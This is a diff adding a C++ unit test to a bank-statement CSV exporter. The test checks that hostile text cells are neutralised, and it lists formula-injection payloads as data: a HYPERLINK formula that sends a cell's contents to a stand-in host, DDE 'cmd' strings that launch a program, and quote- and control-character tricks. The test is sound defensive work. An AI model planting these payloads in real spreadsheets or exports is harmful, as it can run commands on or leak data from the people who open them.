@@ -193,5 +193,37 @@ TEST_F(CsvExportTest, PlainExportAfterReexportAndNoOverwrite) {
   EXPECT_EQ(dm().FDMemTableExport.rows[0].ecriture_id, nouvelle);
 }
 
+TEST_F(CsvExportTest, HostileTextCellsGoldenNeitherRunNorSplit) {
+  // Every text cell of a line may come from outside; none may run as a formula, open a
+  // quoted cell or break the line. The dates and amounts stay as they are.
+  Compte(kIban);
+  const std::string libelles[] = {
+      "=HYPERLINK(\"http://x.test/?\"&A1,\"clic\")", "+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0",
+      "@SUM(1+1)*cmd|' /C calc'!A0", "\"ouvre une cellule", "\tTabulation", "\x07=BEL puis formule",
+      std::string("NUL\0\x1B[31m ESC\x7F DEL\x08", 19), "  -espaces puis tiret", "Retrait 12-03 = 45,90 @ agence"};
+  int k = 0;
+  for (const std::string& libelle : libelles) {
+    Ligne l;
+    l.date = "2024-03-0" + std::to_string(1 + k % 9);
+    l.amount = k % 2 ? 10.0 + k : -10.0 - k;
+    l.description = libelle;
+    l.id_bridge = "900" + std::to_string(k++);
+    Ajouter(l);
+  }
+  Ligne autres;
+  autres.date = "2024-03-10";
+  autres.id_bridge = "-5";
+  autres.account_id = "@1001";
+  autres.account_type = "+checking";
+  autres.updated_at = "=NOW()";
+  autres.value_date = "2024-03-11";
+  Ajouter(autres);
+  ASSERT_EQ(Charger(), 11);
+  EXPECT_EQ(Exporter(), 11);
+  const auto files = Files(out());
+  ASSERT_EQ(files.size(), 1u);
+  ExpectGolden(files[0], "statement_hostile_cells.csv");
+}
+
 } // namespace
 } // namespace qv::test
